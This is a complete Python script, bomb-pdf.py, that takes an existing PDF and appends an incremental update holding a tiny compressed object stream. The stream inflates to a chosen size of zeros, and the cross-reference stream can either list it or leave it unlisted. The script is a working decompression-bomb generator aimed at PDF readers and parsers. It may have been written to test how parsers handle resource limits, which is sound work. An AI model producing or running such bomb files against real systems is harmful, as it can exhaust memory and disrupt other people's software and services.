#!/usr/bin/python3
"""Appends an incremental update to a PDF that adds an object stream (FlateDecode) inflating to
SIZE MiB: its one object a literal string of zeros, (000...000).

usage: bomb-pdf.py IN OUT SIZE_MIB HOW

  HOW  listed    the cross-reference stream of the update lists that object, a new one that
                 nothing refers to, as compressed in the object stream
       unlisted  the object stream is an ordinary object of the update, and no entry of a
                 cross-reference stream refers to an object in it

The stream is compressed in blocks of 1 MiB, so that no more than that stands in memory at once;
1 GiB of zeros compresses to about 1 MiB.
"""
import re
import subprocess
import sys
import zlib

BLOCK = 1 << 20


def qpdf(*args):
    return subprocess.run(["qpdf", *args], capture_output=True, check=True).stdout


def entry(kind, field2, field3):
    return bytes([kind]) + field2.to_bytes(4, "big") + field3.to_bytes(2, "big")


def deflated(head, zeros, tail):
    """zlib data of head, `zeros` bytes "0", then tail."""
    z = zlib.compressobj(6)
    parts = [z.compress(head)]
    block = b"0" * BLOCK
    while zeros > 0:
        n = min(zeros, BLOCK)
        parts.append(z.compress(block[:n]))
        zeros -= n
    parts.append(z.compress(tail))
    parts.append(z.flush())
    return b"".join(parts)


def main():
    src, dst, mib, how = sys.argv[1], sys.argv[2], int(sys.argv[3]), sys.argv[4]
    if how not in ("listed", "unlisted"):
        sys.exit("HOW is listed or unlisted")
    data = open(src, "rb").read()
    trailer = qpdf("--show-object=trailer", src)
    size = int(re.search(rb"/Size (\d+)", trailer).group(1))
    keep = b" ".join(m.group(0) for key in (rb"/Root \d+ \d+ R", rb"/Info \d+ \d+ R", rb"/ID \[[^\]]*\]",
                                            rb"/Encrypt \d+ \d+ R")
                     for m in [re.search(key, trailer)] if m)
    prev = int(re.findall(rb"startxref\s+(\d+)", data)[-1])
    header = data.find(b"%PDF-")

    string_number, stream_number, xref_number = size, size + 1, size + 2
    table = b"%d 0 " % string_number
    decoded = mib * BLOCK
    zeros = decoded - len(table) - 2
    content = deflated(table + b"(", zeros, b")")

    out = bytearray(data)
    if not out.endswith(b"\n"):
        out += b"\n"
    rows = []
    if how == "listed":
        rows.append((string_number, entry(2, stream_number, 0)))
    rows.append((stream_number, entry(1, len(out) - header, 0)))
    out.extend(b"%d 0 obj\n<< /Type /ObjStm /N 1 /First %d /Filter /FlateDecode /Length %d >>\nstream\n"
               % (stream_number, len(table), len(content)) + content + b"\nendstream\nendobj\n")
    xref = len(out) - header
    rows.append((xref_number, entry(1, xref, 0)))
    entries = b"".join(r for _, r in rows)
    index = b" ".join(b"%d 1" % n for n, _ in rows)
    out.extend(b"%d 0 obj\n<< /Type /XRef /Size %d %s /Prev %d /W [1 4 2] /Index [%s] /Length %d >>\n"
               b"stream\n" % (xref_number, xref_number + 1, keep, prev, index, len(entries)) + entries +
               b"\nendstream\nendobj\nstartxref\n%d\n%%%%EOF\n" % xref)
    open(dst, "wb").write(bytes(out))


main()
